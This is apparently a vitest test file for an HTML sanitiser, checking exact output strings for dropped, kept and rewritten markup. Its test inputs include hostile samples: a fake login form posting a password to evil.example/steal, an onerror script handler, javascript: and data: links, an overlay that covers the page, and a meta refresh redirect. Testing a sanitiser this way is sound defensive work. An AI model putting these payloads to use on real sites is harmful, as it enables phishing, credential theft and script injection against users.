/*
 * Pins what the service markup profile drops, keeps and rewrites by comparing exact output
 * strings. Most cases go through `serviceMarkup`, which sanitises into a fragment, finishes the
 * links there and serialises the result; the fragment and inline forms have their own checks.
 */
import { describe, expect, it } from 'vitest';
import { serviceMarkup, serviceMarkupFragment, serviceInlineMarkup } from './serviceMarkup.ts';

describe('the service markup profile', () => {
  // A dropped element leaves its text behind unless that text is listed as no content. The form
  // case shows both: the paragraph survives its form, while the button goes together with "Log
  // in". A link that is not a web address keeps its text and its `a` element but loses the href.
  it.each([
    ['a style element', '<style>body{display:none !important}</style><p>Text</p>', '<p>Text</p>'],
    ['a style element in SVG', '<svg><style>html{display:none}</style></svg>Text', 'Text'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>Text</p>', '<p>Text</p>'],
    ['a form with a password field', '<form action="https://evil.example/steal"><p>Session expired</p><input type="password" name="pw"><button>Log in</button></form>', '<p>Session expired</p>'],
    ['a text area and a choice', '<textarea>secret</textarea><select><option>one</option></select>Rest', 'Rest'],
    ['a style attribute that covers the app', '<div style="position:fixed;inset:0;z-index:2147483647">Notice</div>', '<div>Notice</div>'],
    ['the app\'s own class names', '<div class="zeph-comp-dialogbase-backdrop" id="VIZIRAVuz-pageBody">x</div>', '<div>x</div>'],
    ['data attributes', '<span data-path="demo/">x</span>', '<span>x</span>'],
    ['a script and a handler', '<img src="a.png" onerror="window.ran=1"><script>window.ran=2</script>Text', '<img src="a.png">Text'],
    ['a frame and an object', '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x">Text', 'Text'],
    ['a script link', '<a href="javascript:alert(1)">bad</a>', '<a>bad</a>'],
    ['a data link', '<a href="data:text/html,<script>alert(1)</script>">bad</a>', '<a>bad</a>'],
    ['a relative link', '<a href="../app/index.html">x</a>', '<a>x</a>'],
    ['a meta refresh and a base', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">Text', 'Text'],
  ])('drops %s', (_name, markup, clean) => {
    expect(serviceMarkup(markup)).toBe(clean);
  });

  it.each([
    ['formatting', '<p>A <b>bold</b>, <i>italic</i> and <u>underlined</u> word<br></p>'],
    ['lists and tables', '<ul><li>one</li></ul><table><tbody><tr><td colspan="2">cell</td></tr></tbody></table>'],
    ['pictures with their size', '<img src="https://cdn.example/a.png" alt="A" width="20" height="10">'],
    ['headings and quotes', '<h2>Title</h2><blockquote>Quote</blockquote>'],
  ])('keeps %s', (_name, markup) => {
    // Input and output are the same string, so each sample must already be in the form the browser
    // serialises; the table, for instance, spells out its tbody.
    expect(serviceMarkup(markup)).toBe(markup);
  });

  it('opens web links in a new window, without a way back to the app', () => {
    // The given target is not an allowed attribute and is dropped first; the new target and rel
    // are set after sanitising, which is why the profile need not allow them.
    expect(serviceMarkup('<a href="https://example.org/x" target="_self">x</a>')).toBe('<a href="https://example.org/x" target="_blank" rel="noopener noreferrer">x</a>');
  });

  it('gives nothing for nothing, and text for text', () => {
    expect(serviceMarkup(undefined)).toBe('');
    expect(serviceMarkup(null)).toBe('');
    // The text passes through a DOM tree and back, so a bare < and & come out escaped.
    expect(serviceMarkup('a < b & c')).toBe('a &lt; b &amp; c');
    expect(serviceMarkupFragment('<p>x</p>').firstChild?.nodeName).toBe('P');
  });

  it('keeps inline formatting only, without attributes, where a line of text is shown', () => {
    // The div and the link go but leave "bolt" and "l", which then stand side by side; the style
    // sheet's text goes with its element.
    expect(serviceInlineMarkup('<b class="x">M8</b> <div>bolt</div><a href="https://e.org">l</a><img src="a.png"><style>p{}</style>')).toBe('<b>M8</b> boltl');
  });
});
